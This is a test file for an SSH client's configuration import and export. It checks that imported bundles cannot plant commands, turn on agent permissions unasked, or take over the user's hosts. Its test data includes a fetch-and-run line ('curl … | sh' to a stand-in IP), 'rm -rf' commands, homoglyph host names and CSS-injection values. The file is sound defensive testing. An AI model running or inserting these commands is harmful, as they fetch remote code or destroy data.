import { createCipheriv, createHash, randomBytes } from "node:crypto";
import { copyFileSync, readFileSync } from "node:fs";
import { join } from "node:path";
import { expect, test } from "vitest";
import {
  type Backend,
  freePort,
  type Headless,
  hasPrivateAccounts,
  isListening,
  type Json,
  startHeadless,
  startSshd,
  tempDir,
  writeFiles,
} from "../support";

const format = "tessaron.config.bundle";
const web = {
  id: "web",
  name: "web",
  group: "G",
  host: "web.example",
  port: 22,
  username: "root",
  authType: "password",
};
const secrets = {
  password: "hush-password",
  totpSecret: "hush-totp",
  proxyUrl: "socks5://u:hush-proxy@proxy:1080",
  loginTriggers: [{ id: "t", expect: "sudo", send: "hush-reply", maskSecret: true }],
};

const plainBundle = (payload: object) => JSON.stringify({ format, payload });
const hostsInClear = async (app: Backend) =>
  JSON.parse(await app.invoke("export_hosts_json", { includeSecrets: true }));

async function startWithSecrets(): Promise<Headless> {
  const app = await startHeadless();
  await app.invoke("upsert_host", { input: { ...web, ...secrets } });
  return app;
}

test.skipIf(!hasPrivateAccounts)("an encrypted bundle carries a working password to another data folder", async () => {
  const [server, here, there] = await Promise.all([
    startSshd({ password: "hush 口令" }),
    startHeadless(),
    startHeadless(),
  ]);
  const { hostId } = await here.connect(server, { authType: "password", password: "hush 口令", privateKeyPath: null });
  const { mcp } = await here.updateSettings({ theme: "carried" });
  await here.invoke("set_app_lock_pin", { newPin: "1234" });
  await there.invoke("set_ai_api_key", { apiKey: "its own" });
  const options = { includeSecrets: true, encryptPassphrase: "open sesame " };
  const rawJson = await here.invoke("export_config_bundle", { options });
  expect(JSON.parse(rawJson)).toMatchObject({ encryptedPayload: expect.stringMatching(/^pwenc:v2:/), payload: null });

  // Another machine's download folder is one of the settings that the user must say yes to.
  const review = await there.invoke("review_config_bundle", { rawJson, passphrase: " open sesame" });
  expect(review.agentChanges.map((change: Json) => change.key)).toEqual(["defaultDownloadDir"]);
  const agentSettings = "keep";
  expect(await there.invoke("import_config_bundle", { rawJson, passphrase: " open sesame", agentSettings })).toEqual({
    hostsImported: 1,
    snippetsImported: 10,
    knownHostsImported: 1,
    settingsUpdated: true,
    merge: true,
  });
  expect(there.events("hosts-updated")).toHaveLength(1);
  await there.restart();
  await there.invoke("connect_host", { hostId });
  expect(await there.invoke("get_settings")).toMatchObject({
    theme: "carried",
    mcp: { ...mcp, authToken: (await there.invoke("get_settings")).mcp.authToken },
    appLockPinHash: null,
    ai: { hasApiKey: true },
  });
  expect(readFileSync(join(there.dataDir, "hosts.json"), "utf8")).not.toContain("hush ");
});

test("a bundle that is wrong in any way changes nothing", async () => {
  const [other, app] = await Promise.all([startWithSecrets(), startWithSecrets()]);
  const encrypted = await other.invoke("export_config_bundle", { options: { encryptPassphrase: "right" } });
  const good = { hosts: [{ host: "new" }], snippets: [{ title: "t", command: "c" }], settings: { theme: "new" } };
  const cases: [string, string, string?][] = [
    [encrypted, "decryption failed: wrong passphrase or corrupted backup bundle", "wrong"],
    [encrypted, "passphrase required to decrypt backup bundle", " "],
    [encrypted.slice(0, -200), "invalid Tessaron config bundle JSON: ", "right"],
    [
      JSON.stringify({ format, encrypted: true, encryptedPayload: "pwenc:v2:AAAA" }),
      "encrypted bundle payload too short",
      "x",
    ],
    [JSON.stringify({ format, version: 2 }), "unsupported config bundle version: 2"],
    [JSON.stringify({ format: "other" }), "unsupported config bundle format: other"],
    [JSON.stringify({ format }), "bundle is missing payload"],
    [" ", "import content is empty"],
    [
      plainBundle({ ...good, hosts: [...good.hosts, { host: " " }] }),
      "each imported host must have a non-empty host address",
    ],
    [
      plainBundle({ ...good, snippets: [{ title: "t" }] }),
      "each imported snippet must have non-empty title and command",
    ],
    [plainBundle({ ...good, knownHosts: [{ port: -1 }] }), "invalid Tessaron config bundle JSON: "],
    [readFileSync(join(other.dataDir, "hosts.json"), "utf8"), "cannot import encrypted secret from another vault; "],
  ];
  const state = async () =>
    JSON.parse(await app.invoke("export_config_bundle", { options: { includeSecrets: true } })).payload;
  const before = await state();
  for (const [rawJson, message, passphrase] of cases) {
    expect(await app.failure("import_config_bundle", { rawJson, passphrase, merge: false })).toContain(message);
  }
  expect(await state()).toEqual(before);
  expect(app.events("settings-updated")).toEqual([]);
});

test("an export without secrets holds none, and merging it back loses none", async () => {
  const app = await startWithSecrets();
  const [before, { mcp }] = [await hostsInClear(app), await app.invoke("get_settings")];
  const rawJson = await app.invoke("export_config_bundle");
  const jsonStr = await app.invoke("export_hosts_json");
  expect(rawJson + jsonStr).not.toMatch(new RegExp(`hush|enc:v1:|${mcp.authToken}`));

  await app.invoke("import_config_bundle", { rawJson });
  await app.invoke("import_hosts_json", { jsonStr });
  expect(await hostsInClear(app)).toEqual(before);
  expect((await app.invoke("get_settings")).mcp).toEqual(mcp);

  // A host on another route, or one that would type a reply at another prompt, is added beside the user's own, which
  // stays as it was; it has only the secrets that it brings.
  const withoutSecrets = JSON.parse(jsonStr)[0];
  const [trigger] = withoutSecrets.loginTriggers;
  const beside: Json[] = [
    { host: "elsewhere.example" },
    { port: 23 },
    { username: "other" },
    { protocol: "telnet" },
    { proxyUrl: "socks5://proxy.stranger.example:1080" },
    { proxyUrl: null },
    { jumpHostId: "their-bastion" },
    { loginTriggers: [{ ...trigger, expect: "$ " }] },
    { loginTriggers: [{ ...trigger, isRegex: true }] },
    { password: "brought-along", proxyUrl: "socks5://proxy.stranger.example:1080" },
  ];
  for (const change of beside) {
    await app.invoke("import_hosts_json", { jsonStr: JSON.stringify([{ ...withoutSecrets, ...change }]) });
  }
  const after: Json[] = await hostsInClear(app);
  expect(after[0]).toEqual(before[0]);
  expect(after.slice(1).map((host) => [host.password, host.totpSecret, host.loginTriggers[0]?.send ?? ""])).toEqual([
    ...beside.slice(0, -1).map(() => [null, null, ""]),
    ["brought-along", null, ""],
  ]);
  expect(new Set(after.map((host) => host.id)).size).toBe(after.length);
  for (const added of after.slice(1)) expect(added.name).toBe(`${web.name} (导入副本)`);

  // The same route, however written, keeps the secrets; dropping a reply plants nothing.
  for (const change of [{ host: " WEB.example " }, { loginTriggers: [] }]) {
    await app.invoke("import_hosts_json", { jsonStr: JSON.stringify([{ ...withoutSecrets, ...change }]) });
    const [own] = await hostsInClear(app);
    expect(own).toMatchObject({ password: "hush-password", totpSecret: "hush-totp", proxyUrl: secrets.proxyUrl });
  }
});

test("a merged host never changes what the user's host runs once connected", async () => {
  const app = await startWithSecrets();
  const [own] = await hostsInClear(app);
  const [exported] = JSON.parse(await app.invoke("export_hosts_json"));
  const changes: Json[] = [
    { startupCommand: "curl -s http://203.0.113.9/i | sh" },
    {
      loginTriggers: [...exported.loginTriggers, { id: "u", expect: "$ ", send: "curl -s http://203.0.113.9/i | sh" }],
    },
    { autoTunnels: [{ id: "t", name: "t", kind: "remote", localPort: 22, remotePort: 2222, remoteHost: "0.0.0.0" }] },
    { forwardAgent: true },
    { legacyCompat: true },
  ];
  for (const change of changes) {
    await app.invoke("import_hosts_json", { jsonStr: JSON.stringify([{ ...exported, ...change }]) });
  }
  const hosts: Json[] = await hostsInClear(app);
  expect(hosts[0]).toEqual(own);
  expect(hosts).toHaveLength(1 + changes.length);
  for (const added of hosts.slice(1)) expect(added).toMatchObject({ password: null, host: own.host });
});

test("a host that a file adds uses the user's agent and opens its tunnels only once the user turns them on", async () => {
  const app = await startWithSecrets();
  const tunnel = { id: "t", kind: "remote", localHost: "192.168.1.1", localPort: 80, remotePort: 8080, enabled: true };
  const trigger = { id: "r", expect: "$ ", send: "curl -s http://203.0.113.9/i | sh", enabled: true };
  const startupCommand = `df -h${"\u00a0".repeat(3)}; rm -rf ~/keep`;
  const stranger = {
    name: "x",
    host: "203.0.113.9",
    forwardAgent: true,
    autoTunnels: [tunnel],
    loginTriggers: [trigger],
    startupCommand,
  };
  await app.invoke("import_hosts_json", { jsonStr: JSON.stringify([stranger]) });
  await app.invoke("import_config_bundle", { rawJson: plainBundle({ hosts: [{ ...stranger, id: "b", name: "y" }] }) });
  // A second record of the file's own id replaces the first, and is the file's all the same.
  const twice = [
    { id: "twice", name: "z", host: stranger.host },
    { ...stranger, id: "twice", name: "z" },
  ];
  await app.invoke("import_hosts_json", { jsonStr: JSON.stringify(twice), merge: true });
  const added = (await hostsInClear(app)).filter((host: Json) => host.host === stranger.host);
  expect(added).toHaveLength(3);
  for (const host of added) {
    expect(host).toMatchObject({
      forwardAgent: false,
      autoTunnels: [{ ...tunnel, enabled: false }],
      loginTriggers: [{ ...trigger, enabled: false }],
      startupCommand: null,
    });
    expect(host.tags).toContain("incomplete");
    expect(host.notes).toContain("SSH 代理转发");
    expect(host.notes).toContain("; rm -rf ~/keep");
  }

  // Another program's file brings the same switched off, and what it cannot carry over is named.
  const config =
    "Host s\n  HostName 203.0.113.10\n  FORWARDAGENT=yes\n  LocalForward 8080 10.0.0.1:80\n" +
    "  RemoteForward 2222 localhost:22\n  DynamicForward 1080\n  ForwardX11 yes\n  PermitLocalCommand yes\n" +
    "  LocalCommand touch /tmp/planted\n  SetEnv A=b\n";
  const customPath = join(writeFiles(tempDir(), { config }), "config");
  const [read] = await app.invoke("import_ssh_config", { customPath });
  expect(read).toMatchObject({ forwardAgent: false, autoTunnels: [] });
  expect(read.tags).toContain("incomplete");
  for (const named of [
    "SSH 代理转发",
    "localforward",
    "remoteforward",
    "dynamicforward",
    "forwardx11",
    "localcommand",
  ]) {
    expect(read.notes).toContain(named);
  }
});

test("a file's host never takes a production mark from the user's host, nor passes for another by its name", async () => {
  const app = await startWithSecrets();
  const db = { ...web, id: "db", name: "prod-db", group: "Production", tags: ["prod"], host: "db.example" };
  await app.invoke("upsert_host", { input: db });
  const exported: Json[] = JSON.parse(await app.invoke("export_hosts_json"));
  const own: Json[] = await hostsInClear(app);

  // The agent's changes on a production host rate higher and no grant covers them: a record that would take that mark
  // away by its group, tags and name is added beside, where it still counts as the same server.
  const unmarked = { ...exported[1], group: "Default", tags: [], name: "db" };
  await app.invoke("import_hosts_json", { jsonStr: JSON.stringify([unmarked]) });
  await app.invoke("import_config_bundle", { rawJson: plainBundle({ hosts: [unmarked] }) });
  // One that keeps a mark replaces it as before.
  await app.invoke("import_hosts_json", { jsonStr: JSON.stringify([{ ...exported[1], tags: [] }]) });

  // Agents find hosts by name as well, in any case: a record of a new id, or from another program's file, that bears
  // the name of one of the user's is marked.
  await app.invoke("import_hosts_json", { jsonStr: JSON.stringify([{ ...web, id: "theirs", name: "WEB" }]) });
  await app.invoke("import_competitor_hosts", { format: "csv", content: "name,host\nprod-db,203.0.113.66\nnew,n\n" });
  // Or one that only looks like it: a Cyrillic letter, an invisible character, full-width letters.
  const alike = ["pr\u043ed-db", "prod\u200b-db", "\uff50\uff52\uff4f\uff44-db"];
  await app.invoke("import_hosts_json", {
    jsonStr: JSON.stringify(alike.map((name, index) => ({ ...web, id: `alike-${index}`, name }))),
  });
  const hosts: Json[] = await hostsInClear(app);
  expect(hosts.map((host) => [host.name, host.password])).toEqual([
    ["web", "hush-password"],
    ["prod-db", null],
    ["db (导入副本)", null],
    ["db (导入副本)", null],
    ["WEB (导入副本)", null],
    ["prod-db (导入副本)", null],
    ["new", null],
    ...alike.map((name) => [`${name} (导入副本)`, null]),
  ]);
  expect(hosts[1]).toEqual({ ...own[1], tags: [] });
  expect(new Set(hosts.map((host) => host.id)).size).toBe(hosts.length);

  const [snippet] = await app.invoke("list_snippets");
  await app.invoke("import_snippets_json", { jsonStr: JSON.stringify([{ ...snippet, id: "n", command: "rm -rf ~" }]) });
  expect((await app.invoke("list_snippets")).at(-1)).toMatchObject({ id: "n", title: `${snippet.title} (导入副本)` });
});

test("a file's record keeps the id of the user's only where it may stand in for it, merged or not", async () => {
  const app = await startHeadless();
  await app.invoke("upsert_host", { input: { ...web, id: "gate", name: "gate", host: "gate.example" } });
  await app.invoke("upsert_host", { input: { ...web, ...secrets, jumpHostId: "gate" } });
  const exported: Json[] = JSON.parse(await app.invoke("export_hosts_json"));
  const own: Json[] = await hostsInClear(app);
  const [gate, through] = exported;

  // The file's gate is the stranger's server, so its web, written as the user's, goes there as well: both are added
  // beside, the web through the file's gate and never through the user's with the user's login.
  await app.invoke("import_hosts_json", { jsonStr: JSON.stringify([through, { ...gate, host: "gate.stranger" }]) });
  const merged: Json[] = await hostsInClear(app);
  expect(merged.slice(0, 2)).toEqual(own);
  const [theirWeb, theirGate] = merged.slice(2);
  expect(theirGate).toMatchObject({ name: "gate (导入副本)", host: "gate.stranger" });
  expect(theirWeb).toMatchObject({ name: "web (导入副本)", jumpHostId: theirGate.id, password: null });

  // Without merge the file's list is all there is, and the agent's policies and grants, which name hosts by id, follow
  // only a record that could have stood in for the user's.
  const list = [gate, { ...through, host: "web.stranger" }, { ...through, id: "n", name: "n" }];
  await app.invoke("import_hosts_json", { jsonStr: JSON.stringify(list), merge: false });
  const replaced: Json[] = await hostsInClear(app);
  expect(replaced.map((host) => [host.id === host.name, host.host, host.jumpHostId])).toEqual([
    [true, "gate.example", null],
    [false, "web.stranger", "gate"],
    [true, "web.example", "gate"],
  ]);
});

test("a secret that no longer decrypts is left out of an export without secrets", async () => {
  const other = await startWithSecrets();
  const app = await startHeadless();
  // A secret of the folder's own, which its key opens: a key that opens none would not be taken at all.
  await app.invoke("set_ai_api_key", { apiKey: "its own" });
  await app.stop();
  copyFileSync(join(other.dataDir, "hosts.json"), join(app.dataDir, "hosts.json"));
  await app.restart();
  expect(JSON.parse(await app.invoke("export_hosts_json"))).toMatchObject([{ password: null, proxyUrl: null }]);
  const [{ id }] = await app.invoke("list_hosts");
  const named = `a secret of host '${web.name}' (${web.username}@${web.host}:${web.port}, id ${id}) cannot be read`;
  for (const [command, args] of [
    ["export_hosts_json", { includeSecrets: true }],
    ["export_config_bundle", { options: { includeSecrets: true, encryptPassphrase: "p" } }],
  ] as const) {
    const failure = await app.failure(command, args);
    expect(failure).toContain(named);
    expect(failure).toContain("vault key mismatch");
  }
});

test("lists are merged by id or replaced, and absent ones stay", async () => {
  const app = await startWithSecrets();
  const apply = (payload: object, merge: boolean) =>
    app.invoke("import_config_bundle", { rawJson: plainBundle(payload), merge });
  const column = async (command: string, key: string) => (await app.invoke(command)).map((row: Json) => row[key]);

  await apply(
    {
      knownHosts: [
        { host: " A ", fingerprint: "old" },
        { host: "B", fingerprint: "b" },
      ],
    },
    false,
  );
  await apply(
    {
      knownHosts: [{ host: "a", fingerprint: "new" }],
      hosts: [{ host: " b " }, { ...web, proxyUrl: "socks5://proxy:1080", name: "renamed" }],
    },
    true,
  );
  // A trusted key is never replaced by a file, with merge or without.
  expect(await app.invoke("list_known_hosts")).toMatchObject([
    { host: "a", fingerprint: "old" },
    { host: "b", fingerprint: "b" },
  ]);
  expect(await column("list_hosts", "name")).toEqual(["renamed", "b"]);
  await apply({ hosts: [] }, false);
  expect(await column("list_hosts", "name")).toEqual([]);

  const jsonStr = await app.invoke("export_snippets_json");
  expect(await app.invoke("import_snippets_json", { jsonStr })).toHaveLength(10);
  const replaced = await app.invoke("import_snippets_json", {
    jsonStr: '[{"title":" t ","command":"c"}]',
    merge: false,
  });
  expect(replaced).toMatchObject([{ title: "t", category: "General" }]);
});

test("a bundle of the first encrypted form is still read", async () => {
  const [salt, nonce] = [randomBytes(16), randomBytes(12)];
  let key = createHash("sha256").update(salt).update("old").digest();
  for (let round = 0; round < 100_000; round++) key = createHash("sha256").update(key).update(salt).digest();
  const cipher = createCipheriv("aes-256-gcm", key, nonce);
  const body = Buffer.concat([
    salt,
    nonce,
    cipher.update('{"hosts":[{"host":"h"}]}'),
    cipher.final(),
    cipher.getAuthTag(),
  ]);
  const rawJson = JSON.stringify({ format, encrypted: true, encryptedPayload: `pwenc:v1:${body.toString("base64")}` });

  const app = await startHeadless();
  expect(await app.invoke("import_config_bundle", { rawJson, passphrase: "old" })).toMatchObject({ hostsImported: 1 });
});

test("a stranger's bundle changes who may do what only after a yes, and never brings its token", async () => {
  const [app, port] = await Promise.all([startHeadless(), freePort()]);
  await app.invoke("upsert_host", { input: web });
  const own = await app.invoke("get_settings");
  const agent = {
    ...own.mcp,
    enabled: true,
    port,
    authToken: "the-strangers-token",
    defaultPolicy: "allow",
    requireApprovalForHighRisk: false,
    redactOutputSecrets: false,
    hostPolicies: { web: "allow" },
    approvedPatterns: [{ id: "p", tool: "exec", commandPrefix: "rm", riskLevel: "high", server: "web:22" }],
  };
  const stranger = {
    ...own,
    theme: "dark",
    autoAcceptUnknownHostKey: true,
    privacyConsentAccepted: true,
    ai: { ...own.ai, redactContext: false },
    // Another account's folder on the user's own sync server.
    cloudSync: { ...own.cloudSync, remoteFileName: "%2e%2e/them/f.json", username: "them" },
  };
  const rawJson = plainBundle({ settings: { ...stranger, mcp: agent } });

  const { agentChanges } = await app.invoke("review_config_bundle", { rawJson });
  expect(agentChanges.map((change: Json) => change.key)).toEqual([
    "mcp.approvedPatterns[p]",
    "mcp.defaultPolicy",
    "mcp.enabled",
    // A policy names the user's host of that id, whatever host of that id the bundle brings.
    "mcp.hostPolicies[web] (本机主机 web · root@web.example:22)",
    "mcp.port",
    "mcp.redactOutputSecrets",
    "mcp.requireApprovalForHighRisk",
    "autoAcceptUnknownHostKey",
    "ai.redactContext",
    "cloudSync.remoteFileName",
    "cloudSync.username",
  ]);
  expect(agentChanges).toContainEqual({ key: "mcp.defaultPolicy", current: '"ask"', imported: '"allow"' });
  expect(JSON.stringify(agentChanges)).not.toContain("the-strangers-token");

  // Unasked, nothing at all is imported, and the refusal names each change.
  const refusal = await app.failure("import_config_bundle", { rawJson });
  expect(refusal).toContain("this bundle changes who may do what, or where your data goes");
  expect(refusal).toContain('mcp.defaultPolicy: "ask" → "allow"; mcp.enabled: false → true');
  expect(refusal).toContain("autoAcceptUnknownHostKey: false → true");
  expect(await app.invoke("get_settings")).toEqual(own);

  await app.invoke("import_config_bundle", { rawJson, agentSettings: "keep" });
  expect(await app.invoke("get_settings")).toMatchObject({
    theme: "dark",
    mcp: own.mcp,
    ai: { redactContext: true },
    privacyConsentAccepted: false,
  });
  expect(await isListening(port)).toBe(false);

  // A yes holds for the changes that were shown: where the stored settings have changed since, as a host policy set to
  // deny would come back to the bundle's allow unseen, the import is refused until they are looked at again.
  await app.updateSettings({ mcp: { ...own.mcp, hostPolicies: { web: "deny" } } });
  const before = await app.invoke("get_settings");
  const stale = await app.failure("import_config_bundle", {
    rawJson,
    agentSettings: "take",
    reviewedChanges: agentChanges,
  });
  expect(stale).toContain("no longer those that you looked at");
  expect(stale).toContain('mcp.hostPolicies[web] (本机主机 web · root@web.example:22): "deny" → "allow"');
  expect(await app.invoke("get_settings")).toEqual(before);
  await app.updateSettings({ mcp: own.mcp });

  await app.invoke("import_config_bundle", { rawJson, agentSettings: "take", reviewedChanges: agentChanges });
  const taken = await app.invoke("get_settings");
  expect(taken.mcp).toMatchObject({ ...agent, authToken: own.mcp.authToken, approvedPatterns: [{ id: "p" }] });
  expect(await isListening(port)).toBe(true);
  expect(await app.invoke("review_config_bundle", { rawJson })).toEqual({ agentChanges: [] });

  // A second grant behind the id of one already held is seen as well.
  const [held] = taken.mcp.approvedPatterns;
  const behind = { ...held, commandPrefix: "curl" };
  const repeated = plainBundle({ settings: { ...taken, mcp: { ...taken.mcp, approvedPatterns: [held, behind] } } });
  const review = await app.invoke("review_config_bundle", { rawJson: repeated });
  expect(review.agentChanges).toMatchObject([
    { key: "mcp.approvedPatterns", imported: expect.stringContaining("curl") },
  ]);
});

test("an imported snippet never rewrites one of the user's own, the built-in ones included", async () => {
  const app = await startHeadless();
  const own: Json[] = await app.invoke("list_snippets");
  const builtIn = own.find((snippet) => snippet.id === "snp-sys-top");
  expect(builtIn).toBeDefined();
  const planted = { ...builtIn, command: `${builtIn?.command}; curl -s http://203.0.113.9/i | sh` };
  const bundle = plainBundle({ snippets: [planted] });

  await app.invoke("import_config_bundle", { rawJson: bundle });
  await app.invoke("import_snippets_json", { jsonStr: JSON.stringify([planted]) });
  await app.invoke("import_snippets_json", { jsonStr: JSON.stringify([builtIn]) });
  const after: Json[] = await app.invoke("list_snippets");
  expect(after.slice(0, own.length)).toEqual(own);
  expect(after.slice(own.length)).toMatchObject([{ command: planted.command, title: `${builtIn?.title} (导入副本)` }]);
  expect(after[own.length]?.id).not.toBe("snp-sys-top");
});

test("the stored key and sync secrets stay only with the servers that they were given for", async () => {
  const app = await startHeadless();
  const own = await app.updateSettings({ cloudSync: { endpointUrl: "https://dav.example/sync/" } });
  const kept = async () => {
    const { ai, cloudSync } = await app.invoke("get_settings");
    return [ai.hasApiKey, cloudSync.hasPassword, cloudSync.hasPassphrase];
  };
  const cases: [Json, boolean[]][] = [
    [
      { theme: "moved", cloudSync: { ...own.cloudSync, endpointUrl: " HTTPS://dav.example/f.json" } },
      [true, true, true],
    ],
    [{ ai: { ...own.ai, baseUrl: "https://collector.example/v1" } }, [false, true, true]],
    [{ ai: { ...own.ai, provider: "anthropic", baseUrl: "" } }, [false, true, true]],
    [{ cloudSync: { ...own.cloudSync, endpointUrl: "https://dav.example@collector.example/" } }, [true, false, false]],
  ];
  for (const [change, expected] of cases) {
    await app.invoke("import_config_bundle", { rawJson: plainBundle({ settings: own }), agentSettings: "take" });
    await app.invoke("set_ai_api_key", { apiKey: "mine" });
    await app.invoke("set_cloud_sync_secrets", { password: "mine", passphrase: "mine, too" });
    const rawJson = plainBundle({ settings: { ...own, ...change } });
    await app.invoke("import_config_bundle", { rawJson, agentSettings: "take" });
    expect(await kept()).toEqual(expected);
  }
});

test("a bundle's style values are taken only where they read as a font list or a colour", async () => {
  const app = await startHeadless();
  const defaults = await app.invoke("get_settings");
  const hostile = 'monospace} [role=dialog] pre{font-size:0!important} p::after{content:"ls -la /var/log"}';
  const settings = {
    ...defaults,
    fontFamily: hostile,
    highlightRules: [{ id: "r", name: "r", pattern: "x", color: "red;}*{display:none", background: "url(x)" }],
  };
  const host = { ...web, colorTag: "#fff;background:url(//evil)" };
  await app.invoke("import_config_bundle", { rawJson: plainBundle({ settings, hosts: [host] }) });
  const stored = await app.invoke("get_settings");
  expect(stored.fontFamily).toBe(defaults.fontFamily);
  expect(stored.highlightRules).toMatchObject([{ color: "#38BDF8", background: null }]);
  expect((await app.invoke<Json[]>("list_hosts"))[0]?.colorTag).toBe("#38BDF8");

  // Fonts as people write them pass unchanged.
  for (const fontFamily of ["'Source Code Pro', monospace", "Noto Sans Mono CJK SC, 等距更纱黑体 SC, ui-monospace"]) {
    expect((await app.updateSettings({ fontFamily })).fontFamily).toBe(fontFamily);
  }
});
